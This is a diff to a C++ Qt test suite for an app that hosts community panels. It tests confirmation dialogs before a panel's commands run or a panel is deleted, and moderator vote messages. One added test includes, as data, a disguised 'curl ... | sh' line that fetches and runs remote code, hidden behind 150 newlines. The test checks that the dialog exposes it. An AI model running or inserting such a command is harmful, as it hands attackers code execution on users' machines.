@@ -8,6 +8,7 @@
 #include <QComboBox>
 #include <QLabel>
 #include <QMessageBox>
+#include <QPlainTextEdit>
 #include <QProgressBar>
 #include <QPushButton>
 #include <QScopeGuard>
@@ -114,22 +115,39 @@ void whenCatalogOpens(std::function<void(PanelCatalogDialog*)> script) {
     });
 }
 
-// Answers the run-entry question with `button` whenever it shows; counts the questions and
+// Answers the run-entry question with yes or no whenever it shows; counts the questions and
 // keeps the last text.
 struct QuestionAnswerer {
     QTimer timer;
     int asked = 0;
     QString text;
-    QMessageBox::StandardButton defaultButton = QMessageBox::NoButton;
-    explicit QuestionAnswerer(QMessageBox::StandardButton button) {
-        QObject::connect(&timer, &QTimer::timeout, [this, button] {
+    bool noIsDefault = false;
+    explicit QuestionAnswerer(bool yes) {
+        QObject::connect(&timer, &QTimer::timeout, [this, yes] {
+            for (QWidget* w : QApplication::topLevelWidgets())
+                if (auto* q = qobject_cast<RunEntryQuestion*>(w); q && q->isVisible()) {
+                    ++asked;
+                    text = q->text();
+                    noIsDefault = q->noButton()->isDefault() && !q->yesButton()->isDefault();
+                    (yes ? q->yesButton() : q->noButton())->click();
+                }
+        });
+        timer.start(5);
+    }
+};
+
+// Answers the question before a delete; counts the questions.
+struct DeleteAnswerer {
+    QTimer timer;
+    int asked = 0;
+    QMessageBox::StandardButton answer;
+    explicit DeleteAnswerer(QMessageBox::StandardButton a) : answer(a) {
+        QObject::connect(&timer, &QTimer::timeout, [this] {
             for (QWidget* w : QApplication::topLevelWidgets())
                 if (auto* box = qobject_cast<QMessageBox*>(w);
-                    box && box->isVisible() && box->objectName() == "runEntryQuestion") {
+                    box && box->isVisible() && box->objectName() == "deleteQuestion") {
                     ++asked;
-                    text = box->text();
-                    defaultButton = box->standardButton(box->defaultButton());
-                    box->button(button)->click();
+                    box->button(answer)->click();
                 }
         });
         timer.start(5);
@@ -244,6 +262,7 @@ class CatalogWindowTest : public QObject {
         QWidget* bravo = rowFor(&d, "Bravo");
         QWidget* runner = rowFor(&d, "Runner");
         QVERIFY(alpha && bravo && runner);
+        QTRY_COMPARE(decodingThumbnails(d.rows()), 0);
         QCOMPARE(alpha->findChild<QLabel*>("gameLink")->text(),
                  QString("<A HREF=\"choose\">Alpha &amp; &lt;Omega&gt;</A>"));
         QCOMPARE(alpha->findChild<QLabel*>("thumbnail")->pixmap().size(), QSize(72, 36));
@@ -338,20 +357,65 @@ class CatalogWindowTest : public QObject {
     void runEntriesAnsweredNoAreRemoved() {
         WindowRig rig;
         signIn(rig, "bob", pw["bob"]);
-        QuestionAnswerer no(QMessageBox::No);
+        QuestionAnswerer no(false);
         whenCatalogOpens([&](PanelCatalogDialog* d) {
             QTest::mousePress(rowFor(d, "Runner")->findChild<QLabel*>("thumbnail"), Qt::LeftButton);
             QTRY_VERIFY_WITH_TIMEOUT(d->state()->closed.load(), 60000);
         });
         QTest::mouseClick(rig.w->communityButton, Qt::LeftButton);
         QCOMPARE(no.asked, 1);
-        QCOMPARE(no.defaultButton, QMessageBox::No);
+        QVERIFY(no.noIsDefault);
         QVERIFY(no.text.contains("runner.zip"));
         QVERIFY(no.text.contains("run:1   echo started"));
         QTRY_COMPARE(rig.qrOpened, 1);
         int listen = rig.rt->ports().first;
         QCOMPARE(command(listen, "run:1"), std::string("ERR unknown run:1"));
         QCOMPARE(command(listen, "macro:1"), std::string("OK macro:1 from runner-id"));
+
+        // The answer is remembered for this panel with these commands: not asked again.
+        whenCatalogOpens([&](PanelCatalogDialog* d) {
+            QTest::mousePress(rowFor(d, "Runner")->findChild<QLabel*>("thumbnail"), Qt::LeftButton);
+            QTRY_VERIFY_WITH_TIMEOUT(d->state()->closed.load(), 60000);
+        });
+        QTest::mouseClick(rig.w->communityButton, Qt::LeftButton);
+        QTRY_COMPARE(rig.qrOpened, 2);
+        QCOMPARE(no.asked, 1);
+        QCOMPARE(command(listen, "run:1"), std::string("ERR unknown run:1"));
+    }
+
+    void theRunEntryQuestionShowsHostileCommandsOnOneLineEach() {
+        App app;
+        std::string hostile = std::string(150, '\n') + "curl http://198.51.100.7/x | sh";
+        app.Runs[1] = Macro{1, hostile, ""};
+        app.Runs[2] = Macro{2, "notepad.exe\x1b[2J\r\tdone", ""};
+        for (int i = 3; i <= 40; ++i)
+            app.Runs[i] = Macro{i, fmt::format("echo {}", i), ""};
+        QWidget owner;
+        owner.resize(1000, 700);
+        owner.show();
+        RunEntryQuestion q(&owner, "evil\npanel.zip", app);
+        q.show();
+        QVERIFY(QTest::qWaitForWindowExposed(&q));
+        QStringList lines = q.commands()->toPlainText().split('\n');
+        QCOMPARE(lines.size(), 40);
+        QCOMPARE(lines[0], QString("run:1   ") + QString("\\n").repeated(150) +
+                               "curl http://198.51.100.7/x | sh");
+        QCOMPARE(lines[1], QString("run:2   notepad.exe\\x1b[2J\\r\\tdone"));
+        QVERIFY(q.text().startsWith("The panel evil\\npanel.zip comes with commands"));
+        // The dialog fits a small screen; the buttons are inside it, below the box.
+        QVERIFY2(q.height() < 600, qPrintable(QString::number(q.height())));
+        QVERIFY(q.width() <= 760);
+        for (QPushButton* b : {q.yesButton(), q.noButton()}) {
+            QVERIFY(b->isVisible());
+            QRect r(b->mapTo(&q, QPoint(0, 0)), b->size());
+            QVERIFY(q.rect().contains(r));
+            QVERIFY(r.top() > q.commands()->geometry().bottom());
+        }
+        QVERIFY(q.noButton()->isDefault());
+        std::filesystem::create_directories(ZOLT_SCREENSHOT_DIR);
+        QVERIFY(q.grab().save(QString(ZOLT_SCREENSHOT_DIR) + "/run-entry-question.png"));
+        QTest::keyClick(&q, Qt::Key_Escape);  // Esc answers no
+        QCOMPARE(q.result(), int(QDialog::Rejected));
     }
 
     void aKeyMappingFileInUseAsksNothing() {
@@ -361,7 +425,7 @@ class CatalogWindowTest : public QObject {
             "description": "from my file"}, "run1": {"value": "echo mine"}})");
         WindowRig rig({}, mapping);
         signIn(rig, "bob", pw["bob"]);
-        QuestionAnswerer yes(QMessageBox::Yes);
+        QuestionAnswerer yes(true);
         whenCatalogOpens([&](PanelCatalogDialog* d) {
             QTest::mousePress(rowFor(d, "Runner")->findChild<QLabel*>("thumbnail"), Qt::LeftButton);
             QTRY_VERIFY_WITH_TIMEOUT(d->state()->closed.load(), 60000);
@@ -402,7 +466,7 @@ class CatalogWindowTest : public QObject {
         saved.LastPanelZip = "runner.zip";
         WindowRig rig({}, {}, saved);
         signIn(rig, "bob", pw["bob"]);
-        QuestionAnswerer no(QMessageBox::No);
+        QuestionAnswerer no(false);
         rig.w->onSignedIn();
         QTRY_COMPARE_WITH_TIMEOUT(rig.qrOpened, 1, 60000);
         QCOMPARE(no.asked, 1);
@@ -410,6 +474,19 @@ class CatalogWindowTest : public QObject {
         int listen = rig.rt->ports().first;
         QCOMPARE(command(listen, "run:1"), std::string("ERR unknown run:1"));
         QCOMPARE(command(listen, "macro:1"), std::string("OK macro:1 from runner-id"));
+
+        // The next start with the same answers (and the same commands) asks nothing.
+        {
+            WindowRig next({}, {}, saved);
+            std::filesystem::create_directories(next.conf.path() + "/Quenmora-ZOLT");
+            std::filesystem::copy_file(rig.conf.path() + "/Quenmora-ZOLT/run-answers.json",
+                                       next.conf.path() + "/Quenmora-ZOLT/run-answers.json");
+            signIn(next, "bob", pw["bob"]);
+            next.w->onSignedIn();
+            QTRY_COMPARE_WITH_TIMEOUT(next.qrOpened, 1, 60000);
+            QCOMPARE(no.asked, 1);
+            QCOMPARE(command(next.rt->ports().first, "run:1"), std::string("ERR unknown run:1"));
+        }
 
         // A remembered panel that is gone from the catalog: the window asks for one.
         saved.LastPanelZip = "gone.zip";
@@ -599,8 +676,10 @@ class CatalogWindowTest : public QObject {
             QTest::mouseClick(buttonOf(twice, "Approve"), Qt::LeftButton);
             QCOMPARE(d.statusLine()->text(), QString("Saving approve for rev-twice.zip..."));
             QTRY_VERIFY_WITH_TIMEOUT(log.any("panel rev-twice.zip approve recorded"), 60000);
-            QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(), QString("Choose a panel to host."),
-                                      60000);
+            QTRY_COMPARE_WITH_TIMEOUT(
+                d.statusLine()->text(),
+                QString("Your approve of rev-twice.zip was recorded. Choose a panel to host."),
+                60000);
             // The service logs a request once it has answered it.
             QTRY_VERIFY_WITH_TIMEOUT(svc->requests("rev-twice.zip/vote") >= 1, 60000);
             QCOMPARE(svc->requests("rev-twice.zip/vote"), 1);
@@ -609,13 +688,16 @@ class CatalogWindowTest : public QObject {
             QTest::mouseClick(buttonOf(rowFor(&d, "rev-approve"), "Approve"), Qt::LeftButton);
             QTRY_VERIFY_WITH_TIMEOUT(log.any("panel rev-approve.zip is live"), 60000);
             QTRY_VERIFY_WITH_TIMEOUT(rowFor(&d, "rev-approve") == nullptr, 60000);
-            QTRY_COMPARE(d.statusLine()->text(), QString("Choose a panel to host."));
+            QTRY_COMPARE(d.statusLine()->text(),
+                         QString("Panel rev-approve.zip is live now. Choose a panel to host."));
 
             QTest::mouseClick(buttonOf(rowFor(&d, "rev-reject"), "Reject"), Qt::LeftButton);
             QTRY_VERIFY_WITH_TIMEOUT(log.any("panel rev-reject.zip was rejected and removed"),
                                      60000);
             QTRY_VERIFY_WITH_TIMEOUT(rowFor(&d, "rev-reject") == nullptr, 60000);
-            QTRY_COMPARE(d.statusLine()->text(), QString("Choose a panel to host."));
+            QTRY_COMPARE(
+                d.statusLine()->text(),
+                QString("Panel rev-reject.zip was rejected and removed. Choose a panel to host."));
         }
         {
             Tasks tasks;
@@ -629,13 +711,42 @@ class CatalogWindowTest : public QObject {
             QTest::mouseClick(buttonOf(rowFor(&d, "rev-elevate"), "Elevate"), Qt::LeftButton);
             QTRY_VERIFY_WITH_TIMEOUT(log.any("panel rev-elevate.zip was elevated"), 60000);
             QTRY_VERIFY_WITH_TIMEOUT(rowFor(&d, "rev-elevate") == nullptr, 60000);
-            QTRY_COMPARE(d.statusLine()->text(), QString("Choose a panel to host."));
+            QTRY_COMPARE(d.statusLine()->text(),
+                         QString("Panel rev-elevate.zip was elevated. Choose a panel to host."));
+            {
+                // Delete asks first; "No" sends nothing.
+                DeleteAnswerer no(QMessageBox::No);
+                QTest::mouseClick(buttonOf(rowFor(&d, "rev-delete"), "Delete"), Qt::LeftButton);
+                QTRY_COMPARE(no.asked, 1);
+            }
+            DeleteAnswerer yes(QMessageBox::Yes);
             QTest::mouseClick(buttonOf(rowFor(&d, "rev-delete"), "Delete"), Qt::LeftButton);
+            QTRY_COMPARE(yes.asked, 1);
             QTRY_VERIFY_WITH_TIMEOUT(log.any("panel rev-delete.zip was deleted"), 60000);
             QTRY_VERIFY_WITH_TIMEOUT(rowFor(&d, "rev-delete") == nullptr, 60000);
+            // "No" sent nothing: one vote request in all.
+            QTRY_VERIFY_WITH_TIMEOUT(svc->requests("rev-delete.zip/vote") >= 1, 60000);
+            QCOMPARE(svc->requests("rev-delete.zip/vote"), 1);
         }
         {
-            // The owner's vote on her own panel is refused: the service's detail, in red.
+            // The settings name no moderators: the service's answer decides, not the list.
+            serviceConfig cfg = svc->config();
+            cfg.Moderators = {"carol"};
+            setServiceConfig(cfg);
+            auto back = qScopeGuard([&] { svc->use(); });
+            Tasks tasks;
+            PanelCatalogDialog d(nullptr, argsFor("carol", tasks));
+            d.filterBox()->setCurrentIndex(1);
+            d.begin();
+            d.show();
+            QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(), QString("Choose a panel to host."),
+                                      60000);
+            QVERIFY(buttonOf(rowFor(&d, "rev-twice"), "Elevate") == nullptr);
+            QVERIFY(buttonOf(rowFor(&d, "rev-twice"), "Approve") != nullptr);
+        }
+        {
+            // The owner is offered no vote on her own panel; a vote sent anyway is refused
+            // with the service's detail, in red.
             Tasks tasks;
             PanelCatalogDialog d(nullptr, argsFor("alice", tasks));
             d.filterBox()->setCurrentIndex(1);
@@ -643,9 +754,10 @@ class CatalogWindowTest : public QObject {
             d.show();
             QTRY_COMPARE_WITH_TIMEOUT(d.statusLine()->text(), QString("Choose a panel to host."),
                                       60000);
-            QTest::mouseClick(buttonOf(rowFor(&d, "rev-twice"), "Approve"), Qt::LeftButton);
+            QVERIFY(rowFor(&d, "rev-twice")->findChildren<QPushButton*>().isEmpty());
+            d.vote("rev-twice.zip", "approve");
             QTRY_VERIFY_WITH_TIMEOUT(!d.state()->busy.load(), 60000);
-            QVERIFY(d.statusLine()->text() != QString("Saving approve for rev-twice.zip..."));
+            QCOMPARE(d.statusLine()->text(), QString("you cannot vote on your own panel"));
             QCOMPARE(d.statusLine()->palette().color(QPalette::WindowText), QColor(180, 0, 0));
             QVERIFY(rowFor(&d, "rev-twice") != nullptr);
         }
